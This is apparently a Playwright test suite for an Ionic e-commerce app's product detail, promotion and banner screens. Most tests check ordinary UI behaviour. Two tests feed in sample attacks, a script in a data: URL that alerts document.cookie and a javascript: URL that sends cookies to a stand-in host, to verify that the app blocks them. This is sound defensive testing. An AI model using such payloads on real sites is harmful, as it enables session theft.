import type { Page } from '@playwright/test';
import { customer, expect, guest, MAIN_ROAD, openByUrl, storeBeforeStart, test, type Shop } from './fixtures';

const USER = 'Kalvora-User';
const SHOP_LINK = 'https://shop.kalvora.co.id/product/';

/** Opens a screen of the product detail route as a tapped link would, with a stored session. */
async function open(page: Page, url: string, session: object = customer): Promise<void> {
  await page.addInitScript((link) => {
    window.kalvoraPlatform = { exits: 0, openUrl: () => undefined, launchUrl: link };
  }, url);
  await storeBeforeStart(page, { [USER]: session });
  await page.goto('/');
}

async function openProduct(page: Page, id: string, session: object = customer): Promise<void> {
  await open(page, SHOP_LINK + id, session);
  await expect(page).toHaveURL(new RegExp(`/product-detail/${id}$`));
}

/** Promotions and banners are opened by their own screens; the stack below does not matter here. */
async function openRoute(page: Page, route: string): Promise<void> {
  await openProduct(page, '101');
  await openByUrl(page, route);
}

function requestsTo(shop: Shop, path: string) {
  return shop.requests.filter((r) => new URL(r.url()).pathname.endsWith(path));
}

/** The product detail screen on top; screens further down the stack stay in the page, hidden. */
const screen = (page: Page) => page.locator('app-product-detail:not(.ion-page-hidden)');

test.describe('product detail', () => {
  test(
    'shows the special price with the list price struck, stock, discount, unit and options',
    MAIN_ROAD,
    async ({ page, shop }) => {
      await openProduct(page, '101');
      const detail = screen(page);
      await expect(detail.getByTestId('product-name')).toHaveText('APAR Powder ABC 1 kg');
      await expect(detail.getByTestId('price')).toContainText('Rp 165,000');
      await expect(detail.getByTestId('struck-price')).toHaveText('Rp 185,000');
      await expect(detail.getByTestId('struck-price')).toHaveCSS('text-decoration-line', 'line-through');
      await expect(detail.getByTestId('stock')).toHaveText('Pre Order (Ships within ± 2-4 Weeks)');
      await expect(detail.getByText('11% off')).toBeVisible();
      await expect(detail.getByText('/pcs (1 kg)')).toBeVisible();
      await expect(detail.getByText('*Minimum qty 1 pcs')).toBeVisible();
      await expect(detail.getByText('Color Options')).toBeVisible();
      for (const colour of ['Merah', 'Kuning', 'Putih']) await expect(detail.getByText(colour)).toBeVisible();
      await expect(page.getByRole('button', { name: 'Add to Cart' })).toBeVisible();

      const [load] = requestsTo(shop, 'product/getProductDetail');
      expect(shop.fieldsOf(load)).toEqual({
        user_id: customer.user_id,
        auth_code: customer.auth_code,
        product_id: '101',
      });
    },
  );

  test('a product without a special price shows its price alone', async ({ page }) => {
    await openProduct(page, '102');
    await expect(screen(page).getByTestId('price')).toHaveText('Rp 305,000');
    await expect(screen(page).getByTestId('struck-price')).toHaveCount(0);
  });

  test('the heart follows the favourite state the server answers', MAIN_ROAD, async ({ page, shop }) => {
    await openProduct(page, '101');
    await screen(page).getByRole('button', { name: 'Add to favourites' }).click();
    await expect(screen(page).getByRole('button', { name: 'Remove from favourites' })).toBeVisible();
    await screen(page).getByRole('button', { name: 'Remove from favourites' }).click();
    await expect(screen(page).getByRole('button', { name: 'Add to favourites' })).toBeVisible();

    const toggles = requestsTo(shop, 'product/addWishlist');
    expect(toggles).toHaveLength(2);
    expect(toggles[0].method()).toBe('POST');
    expect(toggles[0].url()).toMatch(/\/product\/addWishlist\?$/);
    expect(shop.fieldsOf(toggles[0])).toEqual({
      user_id: customer.user_id,
      auth_code: customer.auth_code,
      product_id: '101',
    });
  });

  test('a guest may share, but the heart sends the guest to sign in', async ({ page, shop }) => {
    await openProduct(page, '101', guest);
    await screen(page).getByRole('button', { name: 'Share' }).click();
    await expect
      .poll(() => page.evaluate(() => window.kalvoraPlatform?.shared))
      .toEqual([
        {
          title: 'Share',
          text: 'Pyroguard - APAR Powder ABC 1 kg Rp 185,000. Cek selengkapnya di :',
          url: 'https://shop.kalvora.co.id/product/101',
        },
      ]);

    await screen(page).getByRole('button', { name: 'Add to favourites' }).click();
    await expect(page).toHaveURL(/\/login\?from=product-detail$/);
    expect(requestsTo(shop, 'product/addWishlist')).toHaveLength(0);
  });

  for (const [id, button] of [
    ['101', 'Add to Cart'],
    ['112', 'Product Unavailable'],
  ]) {
    test(`a guest tapping "${button}" is sent to sign in`, async ({ page }) => {
      await openProduct(page, id, guest);
      await page.getByRole('button', { name: button }).click();
      await expect(page).toHaveURL(/\/login\?from=product-detail$/);
    });
  }

  test(
    '"Add to Cart" hands the product and its options to the add-to-cart screen',
    MAIN_ROAD,
    async ({ page }) => {
      await openProduct(page, '101');
      await page.getByRole('button', { name: 'Add to Cart' }).click();
      await expect(page).toHaveURL(/\/add-to-cart\?/);
      const query = new URL(page.url()).searchParams;
      expect(query.get('id')).toBe('101');
      expect(JSON.parse(query.get('detail')!)).toMatchObject({
        name: 'APAR Powder ABC 1 kg',
        price: '185000.00',
      });
      expect(JSON.parse(query.get('color')!).map((c: { name_color: string }) => c.name_color)).toEqual([
        'Merah',
        'Kuning',
        'Putih',
      ]);
      expect(JSON.parse(query.get('coupling')!)).toEqual([]);
    },
  );

  test('"Product Unavailable" does nothing for a customer', async ({ page, shop }) => {
    await openProduct(page, '112');
    await page.getByRole('button', { name: 'Product Unavailable' }).click();
    await shop.roundTrip();
    await expect(page).toHaveURL(/\/product-detail\/112$/);
  });

  test('"Enquire" asks first, sends one enquiry while it runs, and shows the answer', async ({
    page,
    shop,
  }) => {
    await openProduct(page, '141');
    await shop.fault('rfq/addRfqProduct', 'stall');
    const enquire = page.getByRole('button', { name: 'Enquire' });
    await enquire.click();
    const alert = page.locator('ion-alert');
    await expect(alert.getByText('Are you sure you want to Enquire the product?')).toBeVisible();
    await alert.getByRole('button', { name: 'OK' }).click();
    await expect(enquire).toBeDisabled();
    await enquire.click({ force: true });
    await expect(page.locator('ion-alert')).toHaveCount(0);
    expect(requestsTo(shop, 'rfq/addRfqProduct')).toHaveLength(1);
  });

  test('an enquiry the server answers with a refusal says why', async ({ page, shop }) => {
    await shop.fault('rfq/addRfqProduct', 'status', 'Produk ini sudah ada di daftar pertanyaan');
    await openProduct(page, '141');
    await page.getByRole('button', { name: 'Enquire' }).click();
    const alert = page.locator('ion-alert');
    await alert.getByRole('button', { name: 'OK' }).click();
    await expect(alert.getByText('Produk ini sudah ada di daftar pertanyaan')).toBeVisible();
    await expect(page.locator('ion-loading')).toHaveCount(0);
    await alert.getByRole('button', { name: 'OK' }).click();
    await expect(page.getByRole('button', { name: 'Enquire' })).toBeEnabled();
    expect(requestsTo(shop, 'rfq/addRfqProduct')).toHaveLength(1);
  });

  test('an enquiry the server takes shows its message', async ({ page, shop }) => {
    await openProduct(page, '141');
    await page.getByRole('button', { name: 'Enquire' }).click();
    await page.locator('ion-alert').getByRole('button', { name: 'OK' }).click();
    const answer = page.locator('ion-alert').filter({ hasText: 'Success' });
    await expect(
      answer.getByText('Your enquiry has been sent. Our sales team will contact you soon.'),
    ).toBeVisible();
    const [sent] = requestsTo(shop, 'rfq/addRfqProduct');
    expect(shop.fieldsOf(sent)).toEqual({
      user_id: customer.user_id,
      auth_code: customer.auth_code,
      product_id: '141',
    });
  });

  test('a specification with active content is shown without it', async ({ page, shop }) => {
    await openProduct(page, '165');
    await screen(page).getByRole('tab', { name: 'Specification' }).click();
    const spec = screen(page).getByTestId('specification');
    await expect(spec.getByText('1/2 inch NPT')).toBeVisible();
    await expect(spec.locator('script, iframe')).toHaveCount(0);
    await expect(spec.locator('[onerror], [onclick]')).toHaveCount(0);
    await expect(spec.getByAltText('Sertifikat uji')).toHaveCount(1);
    const link = spec.getByText('Lihat sertifikat');
    expect(await link.getAttribute('href')).not.toMatch(/^javascript:/);
    await link.click();
    await shop.roundTrip();
    expect(await page.evaluate(() => (window as unknown as { kalvoraSpecRan?: string }).kalvoraSpecRan)).toBe(
      undefined,
    );
  });

  test('links in a description leave the app only through the outside-link check', async ({ page, shop }) => {
    await page.route('https://brosur.example.net/**', (route) => route.fulfill({ body: 'brosur' }));
    shop.alter('product/getProductDetail', (product) => {
      product.desc = [
        '<p>Pindai dengan <a href="intent://scan/#Intent;scheme=zxing;package=com.contoh;end">aplikasi</a>,',
        'hubungi <a href="tel:+62215550123">kantor</a>,',
        'buka <a href="data:text/html,<script>alert(document.cookie)</script>">lampiran</a> atau',
        '<a href="https://brosur.example.net/apar.pdf" target="_top">brosur</a>.</p>',
      ].join(' ');
    });
    await openProduct(page, '101');
    const description = screen(page).getByTestId('read-more-text');
    const opened = () => page.evaluate(() => window.kalvoraPlatform?.opened ?? []);

    for (const name of ['aplikasi', 'kantor', 'lampiran']) {
      await description.getByRole('link', { name }).click();
      await expect(page.locator('ion-toast'), name).toContainText('This link cannot be opened.');
      await page.locator('ion-toast').evaluate((toast: HTMLIonToastElement) => toast.dismiss());
    }
    expect(await opened()).toEqual([]);
    await description.getByRole('link', { name: 'brosur' }).click();
    await expect.poll(opened).toEqual(['https://brosur.example.net/apar.pdf']);
    await expect(page).toHaveURL(/\/product-detail\/101$/);
    await expect(screen(page).getByTestId('product-name')).toBeVisible();
  });

  test('a picture opens the full-screen viewer', async ({ page }) => {
    await openProduct(page, '101');
    await screen(page).getByAltText('Product picture 1').click();
    const viewer = page.getByTestId('viewer-picture');
    await expect(viewer).toBeVisible();
    await expect(viewer).toHaveAttribute('src', /\/assets\/pictures\/product\/101\.svg$/);
    await page.getByRole('button', { name: 'Close picture' }).click();
    await expect(viewer).toHaveCount(0);
  });

  test('a picture that cannot be loaded shows the fallback, in the slider and in the viewer', async ({
    page,
  }) => {
    await page.route('**/assets/pictures/product/101.svg', (route) => route.abort());
    await openProduct(page, '101');
    const picture = screen(page).getByAltText('Product picture 1');
    await expect(picture).toHaveAttribute('src', /\/assets\/img\/image-outline\.svg$/);
    await picture.click();
    await expect(page.getByTestId('viewer-picture')).toHaveAttribute(
      'src',
      /\/assets\/img\/image-outline\.svg$/,
    );
  });

  test('brochures open in the browser and a video link plays in the video player', async ({ page }) => {
    await page.route('https://i.ytimg.com/**', (route) =>
      route.fulfill({ contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg"/>' }),
    );
    await page.route('https://www.youtube-nocookie.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>player</title>' }),
    );
    await openProduct(page, '101');
    await screen(page).getByRole('tab', { name: 'Brochure/Videos' }).click();
    await screen(page).getByText('apar-powder-abc.pdf').click();
    await expect
      .poll(() => page.evaluate(() => window.kalvoraPlatform?.opened))
      .toEqual([expect.stringMatching(/\/assets\/fe\/uploads\/brochure\/apar-powder-abc\.pdf$/)]);

    const box = screen(page).getByTestId('video-box');
    await expect(box.getByAltText('Cara menggunakan APAR')).toHaveAttribute(
      'src',
      'https://i.ytimg.com/vi/dQw4w9WgXcQ/hqdefault.jpg',
    );
    await box.click();
    await expect(box.locator('iframe')).toHaveAttribute(
      'src',
      'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ?autoplay=1&enablejsapi=1',
    );
  });

  test('a brochure at a URL that is not https opens nothing and says so', async ({ page, shop }) => {
    shop.alter('product/getProductDetail', (product) => {
      const files = product.file as { type: string; url: string }[];
      files.find((file) => file.type === 'File')!.url =
        'javascript:fetch("https://evil.example/"+document.cookie)';
    });
    await openProduct(page, '101');
    await screen(page).getByRole('tab', { name: 'Brochure/Videos' }).click();
    await screen(page).getByText('apar-powder-abc.pdf').click();
    await expect(page.locator('ion-toast')).toContainText('This link cannot be opened.');
    expect(await page.evaluate(() => window.kalvoraPlatform?.opened)).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
  });

  test('a video link without a video id plays its URL in the plain video player', async ({ page }) => {
    await page.route('https://youtu.be/**', (route) => route.abort());
    await openProduct(page, '115');
    await screen(page).getByRole('tab', { name: 'Brochure/Videos' }).click();
    const player = screen(page).locator('video');
    await expect(player).toHaveCount(1);
    await expect(player.locator('source')).toHaveAttribute('src', 'https://youtu.be/short');
    await expect(player).toHaveAttribute('controls', '');
    await expect(screen(page).locator('iframe, [data-testid="video-box"]')).toHaveCount(0);
    await expect(screen(page).getByRole('link', { name: 'Video demo' })).toHaveCount(0);
  });

  test('a failed load says so and shows the failure in place of the product', async ({ page, shop }) => {
    await shop.fault('product/getProductDetail', 'error', 'Produk sedang diperbarui');
    await openProduct(page, '101');
    await expect(page.locator('ion-alert').getByText('Produk sedang diperbarui')).toBeVisible();
    await expect(screen(page).getByText('Something went wrong, please try again.')).toBeVisible();
    await expect(screen(page).getByTestId('product-name')).toHaveCount(0);
  });
});

test.describe('promotion and banner', () => {
  test(
    'a promotion from the checkout becomes its voucher with "Use Promo"',
    MAIN_ROAD,
    async ({ page, shop }) => {
      await openRoute(page, '/product-detail/301?type=promo&flag=checkout&subTotal=900000.00');
      const detail = screen(page);
      await expect(detail.getByRole('heading', { name: 'Hemat 10%' })).toBeVisible();
      await expect(detail.getByTestId('promo-code')).toHaveText('HEMAT10');
      await expect(detail.getByText('Periode')).toBeVisible();
      await page.getByRole('button', { name: 'Use Promo' }).click();
      await expect(page).toHaveURL(/\/checkout$/);

      const [check] = requestsTo(shop, 'cart/checkPromoVoucher');
      const fields = shop.fieldsOf(check);
      expect(fields).toMatchObject({ promo_code: 'HEMAT10', ammount: '900000.00' });
      expect(fields['date']).toMatch(/^\d{4}-\d{2}-\d{2}$/);
    },
  );

  test('a refused promotion says why and stays, and can be tried again', async ({ page, shop }) => {
    await openRoute(page, '/product-detail/313?type=promo&flag=checkout&subTotal=900000.00');
    await page.getByRole('button', { name: 'Use Promo' }).click();
    await expect(page.locator('ion-alert').getByText('This promo code has expired')).toBeVisible();
    await page.locator('ion-alert').getByRole('button', { name: 'OK' }).click();
    await expect(page).toHaveURL(/type=promo/);
    // Ionic leaves the page marked hidden to assistive technology after the loader and the alert
    // overlap, so the button is found by its text.
    await page.locator('ion-footer').getByText('Use Promo').click();
    await expect.poll(() => requestsTo(shop, 'cart/checkPromoVoucher').length).toBe(2);
  });

  test('a promotion opened outside the checkout has no "Use Promo"', async ({ page }) => {
    await openRoute(page, '/product-detail/301?type=promo');
    await expect(screen(page).getByTestId('promo-code')).toHaveText('HEMAT10');
    await expect(page.getByRole('button', { name: 'Use Promo' })).toHaveCount(0);
  });

  test('a banner shows its title and text', async ({ page }) => {
    await openRoute(page, '/product-detail/0?type=banner&bannerid=203');
    await expect(screen(page).getByRole('heading', { name: 'Inspeksi APAR Tahunan' })).toBeVisible();
    await expect(screen(page).getByText('Refill media pemadam')).toBeVisible();
  });
});
